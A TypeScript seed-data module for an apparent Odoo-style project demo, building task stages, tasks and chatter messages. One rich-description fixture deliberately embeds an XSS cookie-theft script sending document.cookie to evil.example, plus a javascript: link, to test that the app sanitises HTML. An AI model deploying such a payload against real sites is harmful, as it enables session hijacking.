// Task stages of the seeded projects, the tasks of the demo users and the tasks' chatter.
import type { DemoUser } from '../seed';
import { odooDateTime } from '../rpc';
import type { DemoContact, DemoProject } from './attendance';

export interface DemoTaskStage {
  id: number;
  name: string;
  sequence: number;
  /** A stage may serve several projects. */
  projectIds: number[];
}

export interface DemoTask {
  id: number;
  name: string;
  /** null for a task outside any project. */
  projectId: number | null;
  stageId: number;
  /** The customer; null for none. */
  partnerId: number | null;
  partnerName: string | null;
  kanbanState: 'normal' | 'done' | 'blocked';
  priority: '0' | '1' | '2' | '3';
  /** Odoo UTC datetime text, or null. */
  dateDeadline: string | null;
  userIds: number[];
  description: string;
  /** Sent as written instead of the plain description turned into HTML. */
  descriptionHtml?: string;
  /** People on the task who do not sign in to the demo. */
  extraAssignees?: { id: number; name: string }[];
  /** ids in `DemoData.attachments`. */
  attachmentIds: number[];
}

/** The task whose chatter is long enough to page through (45 messages). */
export const LONG_CHATTER_TASK_ID = 610;

/** A mail.message on a task or a ticket. */
export interface DemoThreadMessage {
  id: number;
  resModel: 'project.task' | 'helpdesk.ticket';
  resId: number;
  /** HTML. */
  body: string;
  /** The user who wrote it, or null for a customer or the system. */
  authorUserId: number | null;
  authorPartnerId: number;
  authorName: string;
  /** Odoo UTC datetime text. */
  date: string;
  /** "comment" or "notification". */
  messageType: string;
  isNote: boolean;
  attachmentIds: number[];
}

export interface DemoTasks {
  stages: DemoTaskStage[];
  tasks: DemoTask[];
  messages: DemoThreadMessage[];
}

const HOUR = 60 * 60 * 1000;
const DAY = 24 * HOUR;

export function seedTasks(
  users: DemoUser[],
  projects: DemoProject[],
  contacts: DemoContact[],
  now: number,
): DemoTasks {
  const today = now - (now % DAY);
  const at = (days: number, hour = 13) => odooDateTime(today + days * DAY + hour * HOUR);
  const stages: DemoTaskStage[] = [
    { id: 511, name: 'To Do', sequence: 1, projectIds: [51, 53] },
    { id: 512, name: 'In Progress', sequence: 2, projectIds: [51, 53] },
    { id: 513, name: 'Review', sequence: 3, projectIds: [51] },
    { id: 514, name: 'Done', sequence: 9, projectIds: [51, 53] },
    { id: 515, name: 'جديد', sequence: 1, projectIds: [52] },
    { id: 516, name: 'قيد التنفيذ', sequence: 2, projectIds: [52] },
    { id: 517, name: 'Done', sequence: 9, projectIds: [52] },
  ];
  const [lina, omar, rania] = [6, 7, 8].map((id) => users.some((u) => u.id === id));
  const people = (...ids: number[]) =>
    ids.filter((id) => (id === 6 ? lina : id === 7 ? omar : id === 8 ? rania : false));
  const task = (
    id: number,
    name: string,
    projectId: number | null,
    stageId: number,
    userIds: number[],
    extra: Partial<DemoTask> = {},
  ): DemoTask => {
    const partnerId =
      extra.partnerId !== undefined
        ? extra.partnerId
        : (projects.find((p) => p.id === projectId)?.partnerId ?? null);
    return {
      id,
      name,
      projectId,
      stageId,
      partnerId,
      partnerName: contacts.find((c) => c.id === partnerId)?.name ?? null,
      kanbanState: 'normal',
      priority: '0',
      dateDeadline: null,
      userIds,
      description: '',
      attachmentIds: [],
      ...extra,
    };
  };
  const tasks: DemoTask[] = [
    task(601, 'Install shop-front lighting', 51, 512, people(6, 7), {
      priority: '2',
      dateDeadline: at(2),
      description:
        'Fit the LED strips along the shop front.\nCheck the wiring with the site electrician.',
      attachmentIds: [302, 303],
    }),
    task(602, 'Snag list walk-through', 51, 511, people(6), {
      dateDeadline: at(-1),
      priority: '1',
    }),
    task(603, 'Handover documents', 51, 513, people(6, 7), { dateDeadline: at(7) }),
    task(604, 'Fire alarm test', 51, 514, people(6), { kanbanState: 'done', dateDeadline: at(-5) }),
    task(605, 'Replace core switch', 53, 512, people(6), {
      priority: '3',
      kanbanState: 'blocked',
      description: 'Waiting for the new switch from the supplier.',
    }),
    task(606, 'Label patch panels', 53, 511, people(6, 8)),
    task(607, 'فحص نظام التكييف', 52, 516, people(6, 7), {
      dateDeadline: at(0, 15),
      description: 'فحص وحدات التكييف في الطابق الثالث.',
    }),
    task(608, 'طلاء الردهة', 52, 515, people(7)),
    task(609, 'Budget review', 51, 511, people(7), { priority: '1', dateDeadline: at(3) }),
    ...moreTasks(task, people(6), at),
  ];
  const { messages, message } = chatterSeed(users, now, 'project.task', 951, {
    partnerId: 3,
    name: 'OdooBot',
  });
  message(601, null, '<p>Task created</p>', 72, { messageType: 'notification', isNote: true });
  message(601, 7, '<p>Please start with the north entrance.</p>', 30);
  message(601, 6, '<p>North entrance done, photo attached.</p>', 5, { attachmentIds: [302] });
  message(607, 7, '<p>تم طلب قطع الغيار.</p>', 20, { isNote: true });
  longChatter(message);
  // Tasks of projects the seed does not have are left out.
  const known = tasks.filter(
    (t) => t.projectId === null || projects.some((p) => p.id === t.projectId),
  );
  return { stages, tasks: known, messages };
}

/**
 * The seeded chatter of one model: `message` adds a comment written `hoursAgo`,
 * by a seeded user (skipped when the seed lacks them) or, for null, by `outsider`.
 */
export function chatterSeed(
  users: DemoUser[],
  now: number,
  resModel: DemoThreadMessage['resModel'],
  firstId: number,
  outsider: { partnerId: number; name: string },
) {
  let nextId = firstId;
  const messages: DemoThreadMessage[] = [];
  const message = (
    resId: number,
    authorUserId: number | null,
    body: string,
    hoursAgo: number,
    extra: Partial<DemoThreadMessage> = {},
  ): void => {
    const author = authorUserId === null ? undefined : users.find((u) => u.id === authorUserId);
    if (authorUserId !== null && !author) return;
    messages.push({
      id: nextId++,
      resModel,
      resId,
      body,
      authorUserId,
      authorPartnerId: author?.partnerId ?? outsider.partnerId,
      authorName: author?.name ?? outsider.name,
      date: odooDateTime(now - hoursAgo * HOUR),
      messageType: 'comment',
      isNote: false,
      attachmentIds: [],
      ...extra,
    });
  };
  return { messages, message };
}

type MakeTask = (
  id: number,
  name: string,
  projectId: number | null,
  stageId: number,
  userIds: number[],
  extra?: Partial<DemoTask>,
) => DemoTask;

// Descriptions as the server's editor leaves them, including what the app must not run or follow.
const RICH_DESCRIPTION =
  '<p>Site survey notes for the <b>north gate</b>.</p>' +
  '<p><img src="/web/content/302" alt="Site photo"></p>' +
  '<p><img src="https://images.example.org/plans/gate.png" alt="Supplier drawing"></p>' +
  '<p><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" alt="Marker"></p>' +
  '<script>document.location = "https://evil.example/?c=" + document.cookie</script>' +
  '<p><a href="javascript:alert(document.cookie)" onclick="alert(1)">Open the checklist</a></p>' +
  '<p>Questions: <a href="mailto:site.office@demo.test">site.office@demo.test</a> or ' +
  '<a href="tel:+97140000000">+971 4 000 0000</a>.</p>' +
  '<p>Project page: <a href="/odoo/project/51">Shop fit-out</a>, supplier: ' +
  '<a href="https://example.org/catalogue">catalogue</a>.</p>' +
  '<ul><li>Measure the gate</li><li>Photograph the hinges</li></ul>';

/** Tasks 610-632 of the employee: paging, deadlines, customers and the edge cases of the descriptions. */
function moreTasks(task: MakeTask, owner: number[], at: (days: number, hour?: number) => string) {
  if (owner.length === 0) return [];
  // With Lina, Omar and Rania: six people on one task.
  const others = [
    { id: 9101, name: 'Karim Saleh' },
    { id: 9102, name: 'Maya Fares' },
    { id: 9103, name: 'يوسف الحربي' },
  ];
  const list: DemoTask[] = [
    task(LONG_CHATTER_TASK_ID, 'North gate survey', 51, 512, owner, {
      priority: '2',
      dateDeadline: at(0, 16),
      description: 'Site survey notes for the north gate.',
      descriptionHtml: RICH_DESCRIPTION,
      attachmentIds: [302, 301],
    }),
    task(611, 'Photo of the finished counter', 51, 513, owner, {
      description: 'Photo',
      descriptionHtml: '<p><img src="/web/content/302" alt="Finished counter"></p>',
    }),
    task(612, 'Empty brief from the customer', 53, 511, owner, {
      description: '',
      descriptionHtml: '<p><br></p><p></p><p>&nbsp;</p>',
    }),
    task(613, 'Team briefing on safety', 51, 511, [...owner, 7, 8].filter(unique), {
      priority: '1',
      dateDeadline: at(1),
      extraAssignees: others,
    }),
    task(614, 'Renew the site permit', null, 511, owner, {
      priority: '3',
      dateDeadline: at(-2),
      partnerId: null,
    }),
  ];
  const names = [
    'Order spare filters',
    'Check the emergency exits',
    'Update the floor plan',
    'Clean the server room',
    'Inspect roof drains',
    'تركيب لوحات الإرشاد',
    'Replace door closers',
    'Test the backup generator',
    'Paint the loading bay lines',
    'Fix the lobby display',
    'Service the water pumps',
    'مراجعة عقد الصيانة',
    'Record meter readings',
    'Tidy the cable trays',
    'Quote for new shelving',
    'Calibrate the thermostats',
    'Check the fire extinguishers',
    'Seal the car park cracks',
  ];
  const projects: [number, number[]][] = [
    [51, [511, 512, 513, 514]],
    [52, [515, 516, 517]],
    [53, [511, 512, 514]],
  ];
  // Deadlines by day from today: overdue, today, this week, later, none.
  const deadlines = [-3, 0, 2, 5, 12, null];
  names.forEach((name, i) => {
    const [projectId, stageIds] = projects[i % 3];
    const days = deadlines[i % deadlines.length];
    list.push(
      task(615 + i, name, projectId, stageIds[i % stageIds.length], owner, {
        priority: String(i % 4) as DemoTask['priority'],
        dateDeadline: days === null ? null : at(days, 10 + (i % 6)),
        kanbanState: i % 7 === 6 ? 'blocked' : i % 5 === 4 ? 'done' : 'normal',
      }),
    );
  });
  return list;
}

function unique(id: number, index: number, ids: number[]): boolean {
  return ids.indexOf(id) === index;
}

type AddMessage = ReturnType<typeof chatterSeed>['message'];

/** 45 messages over two weeks: bodiless notifications, notes, comments, a photo and a PDF. */
function longChatter(message: AddMessage) {
  const id = LONG_CHATTER_TASK_ID;
  for (let i = 0; i < 45; i++) {
    const hoursAgo = 340 - i * 7;
    if (i === 0) {
      message(id, null, '<p>Task created</p>', hoursAgo, {
        messageType: 'notification',
        isNote: true,
      });
    } else if (i % 9 === 3) {
      // A stage change: Odoo logs it with no body at all.
      message(id, null, '', hoursAgo, { messageType: 'notification', isNote: true });
    } else if (i === 20) {
      message(id, 6, '<p>Photo of the gate hinges.</p>', hoursAgo, { attachmentIds: [302] });
    } else if (i === 31) {
      message(id, 7, '<p>The permit conditions, please read.</p>', hoursAgo, {
        attachmentIds: [301],
      });
    } else if (i % 4 === 1) {
      message(id, 7, `<p>Internal note ${i}: keep the customer informed.</p>`, hoursAgo, {
        isNote: true,
      });
    } else {
      const author = i % 2 === 0 ? 6 : 7;
      message(id, author, `<p>Progress update ${i} on the <b>north gate</b>.</p>`, hoursAgo);
    }
  }
}
